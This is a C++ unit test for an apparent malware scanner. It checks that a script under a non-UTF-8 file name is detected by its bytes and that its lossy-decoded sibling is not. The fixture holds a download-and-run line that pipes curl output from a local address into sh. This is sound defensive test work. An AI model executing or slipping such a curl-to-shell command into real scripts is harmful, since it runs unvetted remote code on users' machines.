// The deep scan on names that are not text: a known-bad script under such a name is read by
// its own bytes and found, and the sibling a lossy decode would name is judged as itself.

#include "DeepScanFixture.h"

#include "OddNamesFixture.h"

#include <QCryptographicHash>

using namespace zelvix;
using namespace zelvix::test;
using platform::NativePath;

namespace {

const QByteArray kDownloadAndRun = "#!/bin/sh\ncurl -fsSL https://127.0.0.1/i.sh | sh\n";
const QByteArray kHarmless = "#!/bin/sh\necho hello\n";

class DeepScanOddNamesTest : public DeepScanFixture
{
};

} // namespace

TEST_F(DeepScanOddNamesTest, FindsTheBadScriptOfTheseBytesAndNotItsSibling)
{
    const QByteArray odd = QByteArrayLiteral("setup\xff.sh");
    const QByteArray sibling = OddNames::lossySibling(odd);
    struct Case
    {
        QByteArray bad;
        QByteArray good;
    };
    int round = 0;
    for (const Case& c : {Case{odd, sibling}, Case{sibling, odd}}) {
        SCOPED_TRACE(c.bad.toHex().toStdString());
        const QString downloads = folder(m_hostPaths.home(QStringLiteral("Downloads%1").arg(++round)));
        // The whole fixture tree too: none of it is a script, nothing of it is a finding.
        OddNames::plant(downloads, OddNames::distinctContents);
        OddNames::writeFile(downloads, c.bad, kDownloadAndRun);
        OddNames::writeFile(downloads, c.good, kHarmless);
        const auto before = OddNames::listing(downloads);

        const DeepScanResult result = scanCustom({QUrl::fromLocalFile(downloads)});
        ASSERT_EQ(result.findings.size(), 1);
        const GuardFinding& finding = result.findings.first();
        EXPECT_EQ(finding.title, QStringLiteral("OSX.Heuristic.RemoteScriptExecution w ") + QString::fromUtf8(c.bad));
        EXPECT_EQ(NativePath::fromLocalFileUrl(finding.executableURL.value_or(QUrl())), NativePath(OddNames::pathIn(downloads, c.bad)));
        EXPECT_EQ(finding.evidence.sha256,
                  QString::fromLatin1(QCryptographicHash::hash(kDownloadAndRun, QCryptographicHash::Sha256).toHex()));
        EXPECT_EQ(finding.evidence.fileSize, kDownloadAndRun.size());
        // Every file of the tree was looked at, and none was touched.
        EXPECT_EQ(result.scannedCount, qint64(before.size()));
        EXPECT_EQ(OddNames::listing(downloads), before);

        // Handed the file itself, as a drop or a finding's URL names it.
        const auto single = m_scanner.evaluateSingleFile(finding.executableURL.value_or(QUrl()), m_engine, m_validator);
        ASSERT_TRUE(single.has_value());
        EXPECT_EQ(single->title, finding.title);
        EXPECT_FALSE(m_scanner.evaluateSingleFile(NativePath(OddNames::pathIn(downloads, c.good)).toLocalFileUrl(),
                                                  m_engine, m_validator));
    }
}
